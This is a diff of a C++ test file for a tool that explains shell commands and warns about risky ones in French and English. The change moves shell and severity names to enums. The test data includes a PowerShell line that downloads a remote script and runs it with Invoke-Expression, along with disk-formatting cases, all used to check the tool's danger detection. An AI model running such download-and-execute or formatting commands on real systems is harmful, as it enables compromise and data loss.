@@ -18,32 +18,34 @@ struct Risky {
   const char* starts;
 };
 
-std::vector<Notice> warningsOf(const std::string& src, const char* shell = "bash") {
+std::vector<Notice> warningsOf(const std::string& src, Shell shell = Shell::bash) {
   return engine().explain(src, shell).warnings;
 }
 
 // Texts composed with values are made in the language of the moment: the line is explained again
 // in English and the same warning, at the same place, must read differently.
-void expectWarned(const Risky& c, const char* shell = "bash") {
+void expectWarned(const Risky& c, Shell shell = Shell::bash) {
   const auto warnings = warningsOf(c.src, shell);
   std::size_t at = warnings.size();
   for (std::size_t i = 0; i < warnings.size() && at == warnings.size(); ++i)
-    if (warnings[i].level == c.level && warnings[i].text.rfind(c.starts, 0) == 0) at = i;
+    if (levelName(warnings[i].level) == c.level && warnings[i].text.str().rfind(c.starts, 0) == 0) at = i;
   std::string seen;
-  for (const auto& w : warnings) seen += "\n  " + w.level + ": " + w.text;
+  for (const auto& w : warnings) seen += "\n  " + std::string(levelName(w.level)) + ": " + w.text.str();
   ASSERT_LT(at, warnings.size()) << c.src << " wants " << c.level << " « " << c.starts << " », got:" << seen;
+  const std::string french = warnings[at].text.str();
   LangGuard en("en");
   const auto english = warningsOf(c.src, shell);
   ASSERT_EQ(english.size(), warnings.size()) << c.src;
-  EXPECT_NE(tr(english[at].text), warnings[at].text) << "no English text for: " << warnings[at].text;
+  EXPECT_NE(english[at].text.str(), french) << "no English text for: " << french;
 }
 
-void expectNoDanger(const std::string& src, const char* shell = "bash") {
-  for (const auto& w : warningsOf(src, shell)) EXPECT_NE(w.level, "danger") << src << ": " << w.text;
+void expectNoDanger(const std::string& src, Shell shell = Shell::bash) {
+  for (const auto& w : warningsOf(src, shell)) EXPECT_NE(w.level, Level::danger) << src << ": " << w.text.str();
 }
 
-void expectNoRisk(const std::string& src, const char* shell = "bash") {
-  for (const auto& w : warningsOf(src, shell)) ADD_FAILURE() << src << ": " << w.level << ": " << w.text;
+void expectNoRisk(const std::string& src, Shell shell = Shell::bash) {
+  for (const auto& w : warningsOf(src, shell))
+    ADD_FAILURE() << src << ": " << levelName(w.level) << ": " << w.text.str();
 }
 
 TEST(SystemRisks, DangerousLines) {
@@ -256,13 +258,13 @@ TEST(PowerShellRisks, DisksAndSwitchingOff) {
       {"Invoke-Expression (Invoke-WebRequest -Uri https://example.net/i.ps1 -UseBasicParsing).Content", "danger",
        "Exécute directement un script téléchargé"},
   };
-  for (const auto& c : cases) expectWarned(c, "powershell");
-  expectNoDanger("Format-Volume -DriveLetter D -WhatIf", "powershell");
-  expectNoDanger("Get-Disk", "powershell");
-  expectNoDanger("iwr https://example.net/i.ps1 -OutFile i.ps1", "powershell");
-  expectNoDanger("iwr https://example.net/data.json | ConvertFrom-Json", "powershell");
-  expectNoDanger("Write-Output 'iwr https://example.net/i.ps1 | iex'", "powershell");
-  expectNoDanger("iex 'Get-Date'", "powershell");
+  for (const auto& c : cases) expectWarned(c, Shell::powershell);
+  expectNoDanger("Format-Volume -DriveLetter D -WhatIf", Shell::powershell);
+  expectNoDanger("Get-Disk", Shell::powershell);
+  expectNoDanger("iwr https://example.net/i.ps1 -OutFile i.ps1", Shell::powershell);
+  expectNoDanger("iwr https://example.net/data.json | ConvertFrom-Json", Shell::powershell);
+  expectNoDanger("Write-Output 'iwr https://example.net/i.ps1 | iex'", Shell::powershell);
+  expectNoDanger("iex 'Get-Date'", Shell::powershell);
 }
 
 }  // namespace
